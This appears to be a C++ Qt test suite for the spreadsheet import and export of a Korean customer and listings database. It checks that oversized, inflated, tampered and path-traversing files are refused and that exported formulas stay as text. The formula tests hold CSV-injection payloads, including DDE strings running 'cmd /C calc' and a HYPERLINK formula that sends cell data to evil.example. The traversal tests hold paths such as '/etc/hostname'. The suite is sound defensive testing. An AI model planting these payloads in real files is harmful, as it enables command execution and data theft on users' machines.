// Spreadsheets made to hurt: cells and rows past every limit, packages that inflate without end or
// whose bytes were changed, shared strings that do not exist, control characters, pictures from
// elsewhere on the computer, formulas in a .csv; and an import that reads its file without holding
// the write lock. Each is refused with a sentence naming the line, and nothing is stored.
#include "data/database.h"
#include "data/sql_query.h"
#include "exchange/export.h"
#include "exchange/formula_guard.h"
#include "exchange/import.h"
#include "exchange/table_reader.h"
#include "listings/attachment_formats.h"
#include "support/engines.h"
#include "support/scripted_env.h"

#include <QBuffer>
#include <QDir>
#include <QFile>
#include <QImage>
#include <QTest>
#include <zip.h>

using namespace exchange;

namespace {

void writeFile(const QString &path, const QByteArray &bytes)
{
    // Creates every missing parent folder first, so nested paths such as sheets/pics/front.jpg can
    // be written into a fresh environment.
    QDir().mkpath(QFileInfo(path).absolutePath());
    QFile f(path);
    QVERIFY(f.open(QIODevice::WriteOnly));
    f.write(bytes);
}

int count(const QString &table)
{
    // The table name is pasted straight into the SQL text, so callers pass only the fixed names
    // cust_table and mamul_table.
    return sqlValue(QStringLiteral("select count(*) from %1").arg(table)).toInt();
}

// An .xlsx package of the parts given (a workbook is added when missing); `stored` names parts kept
// without compression, so their bytes can be changed in place afterwards.
void writePackage(const QString &path, QMap<QString, QByteArray> parts, const QStringList &stored = {})
{
    // `parts` is taken by value, so the added workbook part changes only this copy and never the
    // caller's map.
    if (!parts.contains(QStringLiteral("xl/workbook.xml")))
        parts.insert(QStringLiteral("xl/workbook.xml"), "<workbook/>");
    int error = 0;
    zip_t *zip = zip_open(QFile::encodeName(path).constData(), ZIP_CREATE | ZIP_TRUNCATE, &error);
    QVERIFY(zip);
    for (auto it = parts.cbegin(); it != parts.cend(); ++it) {
        // libzip is given the QByteArray's own bytes without taking ownership (freep 0) and reads
        // them only at zip_close, so `parts` must stay alive and unchanged until the archive is
        // closed below.
        zip_source_t *source = zip_source_buffer(zip, it.value().constData(), zip_uint64_t(it.value().size()), 0);
        // ZIP_FL_OVERWRITE lets a part name replace an entry already in the archive instead of
        // making zip_file_add fail.
        const zip_int64_t index = zip_file_add(zip, it.key().toUtf8().constData(), source, ZIP_FL_OVERWRITE);
        QVERIFY(index >= 0);
        // A stored part keeps its XML bytes verbatim inside the .xlsx, which is what lets
        // changedBytesAreRefused find and alter a word directly in the file.
        if (stored.contains(it.key()))
            zip_set_file_compression(zip, zip_uint64_t(index), ZIP_CM_STORE, 0);
    }
    // The archive is only written to disk here, so a nonzero result means no usable package exists
    // at `path`.
    QCOMPARE(zip_close(zip), 0);
}

// A worksheet of customers: the header row, then `rows` (each the XML of its cells).
QByteArray sheet(const QList<QByteArray> &rows)
{
    // Row 1 always carries the two header cells as inline strings, so every sheet built here has
    // the same header.
    QByteArray xml = "<worksheet><sheetData><row r=\"1\"><c r=\"A1\" t=\"inlineStr\"><is><t>이름</t></is></c>"
                     "<c r=\"B1\" t=\"inlineStr\"><is><t>전화</t></is></c></row>";
    // Data rows are numbered from 2 because the header holds row 1; two rows passed in become
    // r="2" and r="3".
    int r = 2;
    for (const QByteArray &row : rows)
        xml += "<row r=\"" + QByteArray::number(r++) + "\">" + row + "</row>";
    return xml + "</sheetData></worksheet>";
}

QByteArray inlineCell(const QByteArray &ref, const QByteArray &text)
{
    return "<c r=\"" + ref + "\" t=\"inlineStr\"><is><t>" + text + "</t></is></c>";
}

// Encodes a real 16×12 image as JPEG, giving bytes that a picture loader can actually decode,
// unlike the fake files made beside it.
QByteArray jpeg()
{
    QImage image(16, 12, QImage::Format_RGB32);
    image.fill(Qt::darkCyan);
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    image.save(&buffer, "JPG");
    return bytes;
}

// The 13 column names of a listing import; the pictures test appends a 14th column to this header.
const QByteArray kListingHeader =
    "물건종류,거래구분,시/도,시/군/구,읍/면/동,마을/번지,건물명,동수,호수,평형/대지,매매금액,등록일자,특징사항";
// A listing that passes every check, with its last two fields left empty so a test can append one
// more value after the trailing comma.
const QByteArray kGoodListing = "아파트,매매,서울,강남구,역삼동,1,한빛,101,1,30,5000,,";

} // namespace

class TestHostileFiles : public QObject {
    Q_OBJECT
private slots:
    // QtTest runs every test in this class once for each global row that engines::addRows adds.
    void initTestCase_data() { engines::addRows(); }
    void init()
    {
        // Each test function gets a new environment and data folder, so rows and files left by one
        // run never reach the next.
        env = std::make_unique<TestEnv>();
        folder = env->newDataFolder();
    }
    void cleanup() { env.reset(); }

    // ---- limits: memory and time stay bounded whatever the file says ----

    void limits_data()
    {
        QTest::addColumn<QString>("name");
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QString>("message");
        const QByteArray longValue(kMaxCellChars + 1, 'a');
        QTest::newRow("csv value past 32,767 characters")
            << "x.csv" << QByteArray("이름,전화\r\n" + longValue + ",1\r\n")
            << "2번째 줄: 한 칸의 값이 너무 깁니다 (최대 32,767자).";
        // An opening quote that is never closed, followed by 3 << 20 = 3,145,728 bytes, makes the
        // quoted field run to the end of the file; the expected error is the cell-length one, not
        // a complaint about the missing line end.
        QTest::newRow("csv line without an end") << "x.csv" << QByteArray("이름,전화\r\n\"" + QByteArray(3 << 20, 'b'))
                                                 << "2번째 줄: 한 칸의 값이 너무 깁니다 (최대 32,767자).";
        QByteArray wide = "이름,전화";
        // 40 fields of 30,000 characters give 1,200,000 characters on one line, each under the
        // cell limit but together past the 1,048,576 line limit.
        for (int i = 0; i < 40; ++i)
            wide += ',' + QByteArray(30000, 'c');
        QTest::newRow("csv row past a million characters")
            << "x.csv" << QByteArray("이름,전화\r\n" + wide + "\r\n")
            << "2번째 줄: 줄이 너무 깁니다 (한 줄의 값을 모두 합쳐 최대 1,048,576자).";
        QByteArray rows = "이름,전화\r\n";
        // The loop runs for i = 0 through 100000 inclusive, so 100,001 data rows: exactly one more
        // than an import stores.
        for (int i = 0; i <= 100000; ++i)
            rows += "고객" + QByteArray::number(i) + ",010-" + QByteArray::number(i) + "\r\n";
        QTest::newRow("more rows than one import stores")
            << "x.csv" << rows << "한 번에 가져올 수 있는 고객은(는) 100,000건까지입니다. 파일을 나누어 가져오십시오.";
        QByteArray many = "이름,전화";
        // 100,000 extra header names plus the two known ones make 100,002 columns, far above the
        // cap of the customer column count plus 64 that the message states.
        for (int i = 0; i < 100000; ++i)
            many += ",머리" + QByteArray::number(i);
        QTest::newRow("100,000 unknown headers")
            << "x.csv" << QByteArray(many + "\r\n홍길동,1\r\n")
            << QStringLiteral("1번째 줄: 칸이 너무 많습니다 (최대 %1칸). 내보낸 파일의 열만 남기십시오.")
                   .arg(columns(Subject::Customers).size() + 64);
    }
    void limits()
    {
        QFETCH(QString, name);
        QFETCH(QByteArray, bytes);
        QFETCH(QString, message);
        writeFile(env->path(name), bytes);
        const ImportReport r = importFile(Subject::Customers, env->path(name), {});
        QVERIFY(!r.ok);
        QCOMPARE(r.errors, QStringList{message});
        // Keeping the whole report under 300 characters shows that the huge input is not echoed
        // back into it.
        QVERIFY2(r.text().size() < 300, qPrintable(r.text().left(400)));
        // A refused file stores nothing, not even the rows that came before the bad line.
        QCOMPARE(count("cust_table"), 0);
    }

    void xlsxLimits_data()
    {
        QTest::addColumn<QByteArray>("part");
        QTest::addColumn<QByteArray>("xml");
        QTest::addColumn<QString>("message");
        // Six letters cannot name a real column, so the reference is refused as damage before any
        // column limit applies.
        QTest::newRow("cell reference past XFD")
            << QByteArray("xl/worksheets/sheet1.xml") << sheet({inlineCell("ZZZZZZ2", "x")})
            << "2번째 줄: 셀 위치 \"ZZZZZZ2\"이(가) 시트의 마지막 열(XFD)을 넘습니다. 파일이 손상되었습니다.";
        // XFD, column 16,384, is a legal sheet column, so this cell gets the too-many-columns
        // message instead of the damaged-reference one.
        QTest::newRow("cell in the last column")
            << QByteArray("xl/worksheets/sheet1.xml") << sheet({inlineCell("XFD2", "x")})
            << QStringLiteral("2번째 줄: 칸이 너무 많습니다 (최대 %1칸). 내보낸 파일의 열만 남기십시오.")
                   .arg(columns(Subject::Customers).size() + 64);
        QTest::newRow("value past 32,767 characters")
            << QByteArray("xl/worksheets/sheet1.xml") << sheet({inlineCell("A2", QByteArray(40000, 'v'))})
            << "2번째 줄: 한 칸의 값이 너무 깁니다 (최대 32,767자).";
        // 4 << 20 = 4,194,304 digits in a plain number cell, which has no t attribute, are held to
        // the same 32,767-character limit as text.
        QTest::newRow("value of megabytes") << QByteArray("xl/worksheets/sheet1.xml")
                                            << sheet({"<c r=\"A2\"><v>" + QByteArray(4 << 20, '7') + "</v></c>"})
                                            << "2번째 줄: 한 칸의 값이 너무 깁니다 (최대 32,767자).";
        QByteArray past = sheet({inlineCell("A2", "홍길동")});
        // Row 1,048,577 is one past the last row a sheet can have, so the error names no line.
        past.replace("<row r=\"2\">", "<row r=\"1048577\">");
        QTest::newRow("row past 1,048,576") << QByteArray("xl/worksheets/sheet1.xml") << past
                                            << "줄이 너무 많습니다 (최대 1,048,576줄). 파일을 나누어 가져오십시오.";
        QByteArray blanks = sheet({});
        // 24 << 20 = 25,165,824 spaces compress to a tiny fraction of that, so the part breaks the
        // 100-times ratio long before the 1,024 MB cap.
        blanks.replace("</sheetData>", QByteArray(24 << 20, ' ') + "</sheetData>");
        QTest::newRow("sheet inflating a thousandfold")
            << QByteArray("xl/worksheets/sheet1.xml") << blanks
            << "엑셀 파일의 xl/worksheets/sheet1.xml 부분이 압축을 풀면 너무 커집니다 (최대 1,024MB, 압축한 크기의 "
               "100배). 손상되었거나 의도적으로 부풀린 파일입니다.";
        // 50 << 20 = 52,428,800 bytes is over 48 MB = 50,331,648, so the shared strings part meets
        // its own, smaller cap.
        QTest::newRow("shared strings past their limit")
            << QByteArray("xl/sharedStrings.xml")
            << QByteArray("<sst><si><t>" + QByteArray(50 << 20, 's') + "</t></si></sst>")
            << "엑셀 파일의 xl/sharedStrings.xml 부분이 압축을 풀면 너무 커집니다 (최대 48MB, 압축한 크기의 100배). "
               "손상되었거나 의도적으로 부풀린 파일입니다.";
        // Removing the closing tags leaves XML that ends in the middle of the document; it is
        // reported as an unreadable package, not as a bad line.
        QTest::newRow("cut off") << QByteArray("xl/worksheets/sheet1.xml")
                                 << sheet({inlineCell("A2", "홍길동")}).replace("</sheetData></worksheet>", "")
                                 << "엑셀 파일의 내용을 읽을 수 없습니다 (손상되었거나 .xlsx 형식이 아닙니다).";
        // Any DTD with an entity declaration is refused outright, even this small one that expands
        // to just ten characters.
        QTest::newRow("entity declarations")
            << QByteArray("xl/worksheets/sheet1.xml")
            << QByteArray("<!DOCTYPE worksheet [<!ENTITY a \"aaaaaaaaaa\">]>") + sheet({inlineCell("A2", "&a;")})
            << "엑셀 파일의 내용을 읽을 수 없습니다 (손상되었거나 .xlsx 형식이 아닙니다).";
    }
    void xlsxLimits()
    {
        QFETCH(QByteArray, part);
        QFETCH(QByteArray, xml);
        QFETCH(QString, message);
        // Every row starts from a package with a valid sheet; inserting `part` either adds a new
        // part or replaces this default sheet when the key is the same.
        QMap<QString, QByteArray> parts{
            {QStringLiteral("xl/worksheets/sheet1.xml"), sheet({inlineCell("A2", "홍길동")})}};
        parts.insert(QString::fromLatin1(part), xml);
        const QString path = env->path(QStringLiteral("x.xlsx"));
        writePackage(path, parts);
        const ImportReport r = importFile(Subject::Customers, path, {});
        QVERIFY(!r.ok);
        QCOMPARE(r.errors, QStringList{message});
        QCOMPARE(count("cust_table"), 0);
    }

    // A cell that points at a shared string the file does not hold makes its line bad.
    void missingSharedString_data()
    {
        QTest::addColumn<QByteArray>("index");
        QTest::newRow("past the end") << QByteArray("99999");
        QTest::newRow("negative") << QByteArray("-1");
        QTest::newRow("not a number") << QByteArray("abc");
    }
    void missingSharedString()
    {
        QFETCH(QByteArray, index);
        const QString path = env->path(QStringLiteral("x.xlsx"));
        writePackage(path,
                     {{QStringLiteral("xl/sharedStrings.xml"), "<sst><si><t>홍길동</t></si></sst>"},
                      {QStringLiteral("xl/worksheets/sheet1.xml"),
                       sheet({"<c r=\"A2\" t=\"s\"><v>0</v></c>", "<c r=\"A3\" t=\"s\"><v>" + index + "</v></c>"})}});
        const ImportReport r = importFile(Subject::Customers, path, {});
        QVERIFY(!r.ok);
        QCOMPARE(r.errors, QStringList{QStringLiteral("3번째 줄: A열의 셀이 파일에 없는 공유 문자열(번호 \"%1\")을 "
                                                      "가리킵니다. 파일이 손상되었습니다.")
                                           .arg(QString::fromLatin1(index))});
        QCOMPARE(count("cust_table"), 0);
    }

    // A byte changed in a part (kept uncompressed, so the change reads as well-formed XML) is found
    // by the part's checksum: in the worksheet, and in a part the import has no use for.
    void changedBytesAreRefused_data()
    {
        QTest::addColumn<QString>("part");
        QTest::newRow("the worksheet") << "xl/worksheets/sheet1.xml";
        QTest::newRow("a part of no use") << "docProps/app.xml";
    }
    void changedBytesAreRefused()
    {
        QFETCH(QString, part);
        const QString path = env->path(QStringLiteral("x.xlsx"));
        QList<QByteArray> rows;
        for (int i = 0; i < 50; ++i)
            rows << inlineCell("A" + QByteArray::number(i + 2), "Alice" + QByteArray::number(i));
        writePackage(path,
                     {{QStringLiteral("xl/worksheets/sheet1.xml"), sheet(rows)},
                      {QStringLiteral("docProps/app.xml"), "<Properties><Company>Zulu</Company></Properties>"}},
                     {part});
        // The unaltered package must import, so the refusal later on comes only from the one
        // changed byte.
        QVERIFY(importFile(Subject::Customers, path, {}).ok);
        // Clears the rows from the first import so the final count shows that the altered file
        // stored nothing.
        execSql(QStringLiteral("delete from cust_table"));

        QFile f(path);
        QVERIFY(f.open(QIODevice::ReadWrite));
        QByteArray bytes = f.readAll();
        // "Alice17" occurs only once, where a prefix like "Alice1" would first match "Alice1"
        // itself; the docProps case edits the Company value instead.
        const QByteArray from = part.startsWith(QLatin1String("docProps")) ? "Zulu" : "Alice17";
        const qsizetype at = bytes.indexOf(from);
        // The part's local header, with its file name, comes before its data, so a real match is
        // never at offset 0.
        QVERIFY(at > 0);
        // The second character becomes 'm' for "Alice17" and 'v' for "Zulu", so the file keeps its
        // length and its XML stays well formed, and only the stored checksum can reveal the
        // change.
        bytes[at + 1] = bytes.at(at + 1) == 'l' ? 'm' : 'v';
        f.seek(0);
        f.write(bytes);
        f.close();
        const ImportReport r = importFile(Subject::Customers, path, {});
        QVERIFY(!r.ok);
        QCOMPARE(r.errors, QStringList{QStringLiteral("엑셀 파일의 내용을 읽을 수 없습니다 (손상되었거나 .xlsx 형식이 "
                                                      "아닙니다).")});
        QCOMPARE(count("cust_table"), 0);
    }

    // ---- small points ----

    // Line ends of a lone carriage return (older spreadsheet programs) end rows, and a header of
    // many unknown names is told in one short line.
    void loneCarriageReturnsAndManyUnknownHeaders()
    {
        QByteArray header = "이름,전화,메모";
        for (int i = 1; i <= 10; ++i)
            header += ",모름" + QByteArray::number(i);
        // Only lone CR line ends are used; the quoted memo keeps its inner CR, and each short row
        // leaves the ten unknown columns empty.
        writeFile(env->path("x.csv"), header + "\r홍길동,010-1,\r김철수,010-2,\r이영희,010-3,\"여러\r줄\"\r");
        const ImportReport r = importFile(Subject::Customers, env->path("x.csv"), {});
        QVERIFY2(r.ok, qPrintable(r.text()));
        QCOMPARE(r.stored, 3);
        QCOMPARE(sqlValue("select CMemo from cust_table where Cphone = '010-3'"), QStringLiteral("여러\r줄"));
        // With ten unknown headers the report names the first five and counts the other five,
        // keeping the notice to one line.
        QVERIFY2(r.text().contains(QStringLiteral("모르는 머리글 10개는 읽지 않았습니다 : 모름1, 모름2, 모름3, 모름4, "
                                                  "모름5 외 5개")),
                 qPrintable(r.text()));
    }

    // ---- control characters ----

    void controlCharacters_data()
    {
        QTest::addColumn<int>("subject");
        QTest::addColumn<QString>("file");
        QTest::addColumn<QByteArray>("bytes");
        // An empty message means the file must import; the table at the end of the test is then
        // checked instead.
        QTest::addColumn<QString>("message"); // empty: taken
        QTest::newRow("NUL in a building name")
            << int(Subject::Listings) << "x.csv"
            << QByteArray(kListingHeader + "\r\n" + kGoodListing + "\r\n아파트,매매,서울,강남구,역삼동,1,한" +
                          QByteArray(1, '\0') + "빛,101,2,30,5000,,\r\n")
            << "3번째 줄: [건물명]에 쓸 수 없는 제어 문자(U+0000)가 있습니다.";
        QTest::newRow("tab in a building name")
            << int(Subject::Listings) << "x.csv"
            << QByteArray(kListingHeader + "\r\n아파트,매매,서울,강남구,역삼동,1,한\t빛,101,2,30,5000,,\r\n")
            << "2번째 줄: [건물명]에 쓸 수 없는 제어 문자(U+0009)가 있습니다.";
        // A tab and CRLF inside the quoted memo are allowed, while the same tab in a building name
        // is refused by the previous row.
        QTest::newRow("tab and line breaks in the memo")
            << int(Subject::Listings) << "x.csv"
            << QByteArray(kListingHeader + "\r\n" + kGoodListing + "\"남향\t역세권\r\n학군\"\r\n") << "";
        QTest::newRow("escape in a customer's name")
            << int(Subject::Customers) << "x.csv" << QByteArray("이름,전화\r\n홍\x1b[31m길동,010\r\n")
            << "2번째 줄: [이름]에 쓸 수 없는 제어 문자(U+001B)가 있습니다.";
        // \xc2\x85 is UTF-8 for U+0085; the message shows the header with that character replaced
        // by '?'.
        QTest::newRow("C1 control in a header")
            << int(Subject::Customers) << "x.csv" << QByteArray("이름,전\xc2\x85화\r\n홍길동,010\r\n")
            << "1번째 줄: 머리글 \"전?화\"에 쓸 수 없는 제어 문자(U+0085)가 있습니다.";
        // _x0000_ is the workbook escape for a character code, so it must be decoded and then
        // refused just like a raw NUL in a CSV.
        QTest::newRow("NUL written as _x0000_ in a workbook")
            << int(Subject::Customers) << "x.xlsx" << sheet({inlineCell("A2", "홍_x0000_길동")})
            << "2번째 줄: [이름]에 쓸 수 없는 제어 문자(U+0000)가 있습니다.";
    }
    void controlCharacters()
    {
        QFETCH(int, subject);
        QFETCH(QString, file);
        QFETCH(QByteArray, bytes);
        QFETCH(QString, message);
        const QString path = env->path(file);
        // Workbook rows hold only sheet XML, which is wrapped here into a package; CSV rows are
        // written as given.
        if (file.endsWith(QLatin1String(".xlsx")))
            writePackage(path, {{QStringLiteral("xl/worksheets/sheet1.xml"), bytes}});
        else
            writeFile(path, bytes);
        const ImportReport r = importFile(Subject(subject), path, {});
        if (message.isEmpty()) {
            QVERIFY2(r.ok, qPrintable(r.text()));
            // kGoodListing ends with ",,", so the quoted memo fills the last field and must reach
            // the Spec column with its tab and CRLF intact.
            QCOMPARE(sqlValue("select Spec from mamul_table"), QStringLiteral("남향\t역세권\r\n학군"));
            return;
        }
        QVERIFY(!r.ok);
        QCOMPARE(r.errors, QStringList{message});
        // Pick the table that matches the subject: a refused listing file must leave mamul_table
        // empty, just as a refused customer file leaves cust_table empty.
        QCOMPARE(count(Subject(subject) == Subject::Listings ? "mamul_table" : "cust_table"), 0);
    }

    // ---- pictures ----

    void pictures_data()
    {
        QTest::addColumn<QString>("column");
        QTest::addColumn<QString>("named");
        // An empty fault means the attachment is accepted and the row stored.
        QTest::addColumn<QString>("fault"); // empty: taken
        QTest::newRow("a picture beside the file") << "사진1"
                                                   << "pics/front.jpg"
                                                   << "";
        QTest::newRow("a video beside the file") << "동영상"
                                                 << "pics/clip.mp4"
                                                 << "";
        QTest::newRow("climbing out of the folder") << "사진1"
                                                    << "../elsewhere/front.jpg"
                                                    << "가져오는 파일의 폴더 밖에 있는 파일은 가져오지 않습니다";
        QTest::newRow("a system file") << "사진2"
                                       << "/etc/hostname"
                                       << "가져오는 파일의 폴더 밖에 있는 파일은 가져오지 않습니다";
        // The link sits inside the pics folder but points outside it, so the file it resolves to
        // decides, not the name it has.
        QTest::newRow("a link to a file elsewhere") << "사진1"
                                                    << "pics/link.jpg"
                                                    << "가져오는 파일의 폴더 밖에 있는 파일은 가져오지 않습니다";
        QTest::newRow("text named as a picture") << "사진1"
                                                 << "pics/notes.jpg"
                                                 << "그림 파일이 아니거나 그림을 읽을 수 없습니다";
        // Only the first four bytes of a real JPEG come before plain text, so a check of the
        // leading signature alone would pass it.
        QTest::newRow("a picture's first bytes before text") << "사진3"
                                                             << "pics/fake.jpg"
                                                             << "그림 파일이 아니거나 그림을 읽을 수 없습니다";
        QTest::newRow("a picture as the video") << "동영상"
                                                << "pics/front.jpg"
                                                << "동영상 파일이 아닙니다";
    }
    void pictures()
    {
        QFETCH(QString, column);
        QFETCH(QString, named);
        QFETCH(QString, fault);
        const QByteArray picture = jpeg();
        // The CSV is written under sheets/, so pics/ is inside its folder and elsewhere/ is
        // outside it.
        writeFile(env->path("sheets/pics/front.jpg"), picture);
        writeFile(env->path("sheets/pics/notes.jpg"), "not a picture at all");
        writeFile(env->path("sheets/pics/fake.jpg"), picture.left(4) + QByteArray(2000, 'x'));
        writeFile(env->path("elsewhere/front.jpg"), picture);
        QVERIFY(QFile::link(env->path("elsewhere/front.jpg"), env->path("sheets/pics/link.jpg")));
        QVERIFY(QFile::copy(QFINDTESTDATA("../listings/videos/sample.mp4"), env->path("sheets/pics/clip.mp4")));
        const QString path = env->path("sheets/in.csv");
        // The picture column becomes a 14th header and its value the 14th field of the one data
        // row.
        writeFile(path, kListingHeader + ',' + column.toUtf8() + "\r\n" + kGoodListing + ',' + named.toUtf8() + "\r\n");
        ImportOptions options;
        // Attachment names are loaded only when a loader is given in the options.
        options.pictureLoads = attachments::pictureLoads;
        const ImportReport r = importFile(Subject::Listings, path, options);
        if (fault.isEmpty()) {
            QVERIFY2(r.ok, qPrintable(r.text()));
            QCOMPARE(count("mamul_table"), 1);
            return;
        }
        QVERIFY(!r.ok);
        QCOMPARE(r.errors.size(), 1);
        // The message is checked only as a prefix, because the text may go on after the fault.
        QVERIFY2(r.errors.first().startsWith(QStringLiteral("2번째 줄: [%1] %2").arg(column, fault)),
                 qPrintable(r.errors.first()));
        QCOMPARE(count("mamul_table"), 0);
        // Hidden files count too: a refused row must leave no copied attachment of any kind in the
        // data folder's img directory.
        QCOMPARE(QDir(folder + QStringLiteral("/img")).entryList(QDir::Files | QDir::Hidden), QStringList());
    }

    // ---- formulas ----

    void formulasStayText_data()
    {
        QTest::addColumn<QString>("file");
        QTest::newRow("csv") << "out.csv";
        QTest::newRow("xlsx") << "out.xlsx";
    }
    // What a spreadsheet program would run as a formula goes out as text, numbers stay numbers, and
    // the import brings every value back exactly.
    void formulasStayText()
    {
        QFETCH(QString, file);
        const QStringList values = {
            QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"클릭\")"),
            QStringLiteral("=cmd|' /C calc'!A0"),
            QStringLiteral("+1+cmd|' /C calc'!A0"),
            QStringLiteral("-2+3"),
            QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0"),
            QStringLiteral("\t=1+1"),
            QStringLiteral("\r=1+1"),
            QStringLiteral("'=1+1"),
            QStringLiteral("''@x"),
            QStringLiteral("＝1+1"),
            QStringLiteral("-5"),
            QStringLiteral("+3.5"),
            QStringLiteral("1,234"),
            QStringLiteral("'quoted"),
        };
        // Single quotes are doubled so that values such as "'=1+1" survive the SQL literal
        // unchanged.
        for (int i = 0; i < values.size(); ++i)
            execSql(QStringLiteral("insert into cust_table (Num, Cname, CMemo) values (%1, '고객%1', '%2')")
                        .arg(i + 1)
                        .arg(QString(values.at(i)).replace(QLatin1Char('\''), QStringLiteral("''"))));
        const QString path = env->path(file);
        const ExportResult out = exportTable(Subject::Customers, path, formatOf(path));
        QVERIFY2(out.ok, qPrintable(out.error));
        if (file.endsWith(QLatin1String(".csv"))) {
            QFile f(path);
            QVERIFY(f.open(QIODevice::ReadOnly));
            const QString text = QString::fromUtf8(f.readAll());
            // The first value holds quotes and a comma, so its field is quoted as a whole and the
            // guard apostrophe sits inside the quotes.
            QVERIFY(text.contains(QStringLiteral("\"'=HYPERLINK(")));
            QVERIFY(text.contains(QStringLiteral(",'=cmd|' /C calc'!A0")));
            QVERIFY(text.contains(QStringLiteral(",'+1+cmd")));
            QVERIFY(text.contains(QStringLiteral(",'-2+3")));
            QVERIFY(text.contains(QStringLiteral(",'@SUM(")));
            QVERIFY(text.contains(QStringLiteral(",'\t=1+1")));
            // A value that starts with CR must be quoted, and it is guarded inside the quotes.
            QVERIFY(text.contains(QStringLiteral(",\"'\r=1+1\"")));
            QVERIFY(text.contains(QStringLiteral(",''=1+1")));
            QVERIFY(text.contains(QStringLiteral(",'＝1+1")));
            // "-5" is a plain number and is written without an apostrophe, either in the middle of
            // a row or at its end.
            QVERIFY(text.contains(QStringLiteral(",-5,")) || text.contains(QStringLiteral(",-5\r")));
            QVERIFY(text.contains(QStringLiteral(",+3.5")));
            QVERIFY(text.contains(QStringLiteral(",'quoted")));
            // No field anywhere in the file starts with a bare '=' after a separator.
            QVERIFY(!text.contains(QStringLiteral(",=")));
            QVERIFY(!text.contains(QStringLiteral(",+1+")));
            // A list's "엑셀로 저장" writes through the same writer.
            const QString shown = env->path(QStringLiteral("shown.csv"));
            QVERIFY(exportRows(shown, Format::Csv, QStringLiteral("목록"), {QStringLiteral("메모")}, {CellKind::Text},
                               int(values.size()), [&](int row, int) { return values.at(row); })
                        .ok);
            QFile rows(shown);
            QVERIFY(rows.open(QIODevice::ReadOnly));
            const QStringList lines = QString::fromUtf8(rows.readAll()).split(QStringLiteral("\r\n"));
            QCOMPARE(lines.value(1), QStringLiteral("\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"클릭\"\")\""));
            QCOMPARE(lines.value(2), QStringLiteral("'=cmd|' /C calc'!A0"));
            QCOMPARE(lines.value(11), QStringLiteral("-5"));
        } else {
            // Every value is a string cell; no cell holds a formula.
            int error = 0;
            zip_t *zip = zip_open(QFile::encodeName(path).constData(), ZIP_RDONLY, &error);
            QVERIFY(zip);
            zip_file_t *part = zip_fopen(zip, "xl/worksheets/sheet1.xml", 0);
            QVERIFY(part);
            QByteArray xml, piece(65536, Qt::Uninitialized);
            // Reads the part in 64 KiB pieces until zip_fread returns 0 at the end or -1 on error.
            for (zip_int64_t got; (got = zip_fread(part, piece.data(), zip_uint64_t(piece.size()))) > 0;)
                xml.append(piece.constData(), qsizetype(got));
            zip_fclose(part);
            zip_discard(zip);
            // A formula would appear as an <f> element; the dangerous text may only occur as cell
            // text.
            QVERIFY(!xml.contains("<f>") && !xml.contains("<f "));
            QVERIFY(xml.contains("=cmd|' /C calc'!A0"));
        }
        execSql(QStringLiteral("delete from cust_table"));
        // Reading the exported file back must remove exactly the apostrophes the export added, so
        // each stored memo equals its original value.
        const ImportReport in = importFile(Subject::Customers, path, {});
        QVERIFY2(in.ok, qPrintable(in.text()));
        for (int i = 0; i < values.size(); ++i)
            QCOMPARE(sqlValue(QStringLiteral("select CMemo from cust_table where Cname = '고객%1'").arg(i + 1)),
                     values.at(i));
    }

    void formulaGuard_data()
    {
        QTest::addColumn<QString>("value");
        QTest::addColumn<QString>("written");
        // Each row is checked both ways: guarded gives `written`, and unguarded on `written` gives
        // the value back.
        QTest::newRow("formula") << "=1+2"
                                 << "'=1+2";
        QTest::newRow("negative number") << "-12.5"
                                         << "-12.5";
        // A sign followed by a number with thousands separators still reads as a number and is
        // left alone.
        QTest::newRow("number with a sign and separators") << "+1,234"
                                                           << "+1,234";
        QTest::newRow("a dash alone") << "-"
                                      << "'-";
        // A leading '+' before text that is not a number is guarded, phone numbers included.
        QTest::newRow("phone with a country code") << "+82 10-1234-5678"
                                                   << "'+82 10-1234-5678";
        QTest::newRow("apostrophe before a formula") << "'=1"
                                                     << "''=1";
        // An apostrophe before harmless text is neither doubled by guarded nor removed by
        // unguarded, so the value comes back intact.
        QTest::newRow("apostrophe before text") << "'abc"
                                                << "'abc";
        QTest::newRow("empty") << ""
                               << "";
    }
    void formulaGuard()
    {
        QFETCH(QString, value);
        QFETCH(QString, written);
        QCOMPARE(formula::guarded(value), written);
        QCOMPARE(formula::unguarded(written), value);
    }

    // ---- the lock ----

    // The file is read and checked with no write transaction open, so another desk saves meanwhile;
    // a file whose last row is bad never takes the lock at all.
    void readingHoldsNoLock()
    {
        QByteArray csv = "이름,전화\r\n";
        for (int i = 0; i < 4000; ++i)
            csv += "고객" + QByteArray::number(i) + ",010-" + QByteArray::number(i) + "\r\n";
        writeFile(env->path("good.csv"), csv);
        // Only the final row is bad (its phone is far too long), so the whole file is read before
        // it is refused.
        writeFile(env->path("bad.csv"), csv + "홍길동,010-1234567890123456789012345678901234567890\r\n");
        int calls = 0, inWrite = 0, other = 100000;
        ImportOptions options;
        // The callback runs during reading; it counts calls that happen inside a write transaction
        // and saves one row through another connection each time.
        options.progress = [&](double) {
            ++calls;
            if (database::inWrite())
                ++inWrite;
            // Another desk saves while the file is read.
            engines::execElsewhere(
                QStringLiteral("insert into cust_table (Num, Cname) values (%1, '다른 자리')").arg(++other));
        };
        ImportReport r = importFile(Subject::Customers, env->path("bad.csv"), options);
        QVERIFY(!r.ok);
        // The row count equals the number of rows saved elsewhere, so the bad file stored nothing
        // and did not block those saves.
        QCOMPARE(count("cust_table"), other - 100000);
        r = importFile(Subject::Customers, env->path("good.csv"), options);
        QVERIFY2(r.ok, qPrintable(r.text()));
        // At least two progress calls are needed for the lock checks in the callback to have run
        // at all.
        QVERIFY(calls >= 2);
        QCOMPARE(inWrite, 0);
        // The good file adds its 4000 rows on top of every row saved elsewhere during both
        // imports.
        QCOMPARE(count("cust_table"), 4000 + other - 100000);
    }

private:
    // Made new in init and destroyed in cleanup for each test function.
    std::unique_ptr<TestEnv> env;
    // The data folder of the current environment; pictures checks its img subfolder for copied
    // attachments.
    QString folder;
};

// QTEST_MAIN supplies main for this class; the moc include that follows is needed because the
// class is declared in this .cpp file.
QTEST_MAIN(TestHostileFiles)
#include "test_hostile_files.moc"
